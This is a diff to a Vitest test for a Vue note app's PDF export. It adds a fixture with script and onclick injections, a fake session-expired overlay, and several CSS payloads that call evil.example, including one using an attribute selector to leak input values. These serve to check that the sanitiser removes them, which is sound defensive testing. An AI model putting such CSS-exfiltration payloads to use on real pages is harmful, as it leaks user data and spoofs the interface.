@@ -1,5 +1,5 @@
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
-import { createApp, type App } from 'vue'
+import { createApp, nextTick, type App } from 'vue'
 import { blankNode, installFakeHost, type FakeHost } from '../api/fake'
 import { useBridge } from '../api/bridge'
 import { ROLE } from '../api/constants'
@@ -23,7 +23,13 @@ beforeEach(async () => {
       role: ROLE.document,
       tags: 'a,b',
       updated_timestamp: 1_765_000_000,
-      content: '# Заголовок\n\n<b onclick="alert(1)">жирный</b><script>alert(2)</script>\n\nтекст',
+      content:
+        '# Заголовок\n\n<b onclick="alert(1)">жирный</b><script>alert(2)</script>\n\nтекст\n\n' +
+        '<style>body::after{content:"Сеанс истёк"} input[value^=a]{background:url(https://evil.example/a)}</style>' +
+        '<div style="background:url(https://evil.example/b)">фон</div>' +
+        '<div style="background-image:image-set(\'https://evil.example/c\' 1x)">набор</div>' +
+        '<div style="background:u\\72l(https://evil.example/d)">экранированный</div>' +
+        '<span style="color:red">цвет</span>',
     }),
   )
   fake.db.put(blankNode({ id: 'ws', name: 'Папка', role: ROLE.workspace }))
@@ -44,10 +50,12 @@ afterEach(() => {
 describe('saveNoteAsPdf', () => {
   it('prepares the sanitised print view, then prints the page into the chosen file', async () => {
     const saved: string[] = []
+    let printed: HTMLElement = document.createElement('div')
     fake.handle('save_page_pdf', ({ path }) => {
       saved.push(path as string)
       // The page as the host prints it: the print root holds the note.
       expect(printRoot().querySelector('.print-title')?.textContent).toBe('a/b: c?')
+      printed = printRoot().cloneNode(true) as HTMLElement
       return null
     })
     fake.shell.answers.save.push('/tmp/мои файлы/отчёт.pdf')
@@ -55,12 +63,19 @@ describe('saveNoteAsPdf', () => {
     expect(fake.shell.dialogs[0].args).toMatchObject({ title: 'Сохранить как PDF', defaultPath: 'a b c.pdf', filters: [{ name: 'PDF', extensions: ['pdf'] }] })
     expect(saved).toEqual(['/tmp/мои файлы/отчёт.pdf'])
     expect(appStore.toast?.text).toBe('Сохранено: отчёт.pdf')
-    expect(appStore.printState).toBe('ready')
-    const root = printRoot()
-    expect(root.getAttribute('aria-hidden')).toBe('true')
-    expect(root.querySelector('.print-meta')?.textContent).toBe('#a #b · Изменено 6 декабря 2025 г.')
-    expect(root.querySelector('.prose h1')?.textContent).toContain('Заголовок')
-    expect(root.innerHTML).not.toMatch(/onclick|<script/)
+    expect(printed.getAttribute('aria-hidden')).toBe('true')
+    expect(printed.querySelector('.print-meta')?.textContent).toBe('#a #b · Изменено 6 декабря 2025 г.')
+    expect(printed.querySelector('.prose h1')?.textContent).toContain('Заголовок')
+    expect(printed.innerHTML).not.toMatch(/onclick|<script/)
+    // The note's CSS neither restyles the page nor reaches out; a plain colour stays.
+    expect(printed.querySelector('style')).toBeNull()
+    expect(printed.innerHTML).not.toContain('evil.example')
+    expect(printed.querySelector('span')?.getAttribute('style')).toBe('color:red')
+    expect(printed.textContent).toContain('экранированный')
+    // Printed, the note leaves the page.
+    await nextTick()
+    expect(appStore.printId).toBeNull()
+    expect(printRoot().textContent).toBe('')
   })
 
   it('falls back to the print dialog when the page cannot be saved directly', async () => {
@@ -70,8 +85,11 @@ describe('saveNoteAsPdf', () => {
     expect(appStore.toast).toMatchObject({ text: 'Прямое сохранение недоступно, открываю окно печати', error: true })
     expect(fake.callsOf('print_page')).toHaveLength(1)
     expect(document.title).toBe('a b c')
+    expect(printRoot().textContent).toContain('Заголовок')
     window.dispatchEvent(new Event('afterprint'))
     expect(document.title).not.toBe('a b c')
+    await nextTick()
+    expect(printRoot().textContent).toBe('')
   })
 
   it('does nothing without a path or for a node that is not a note', async () => {
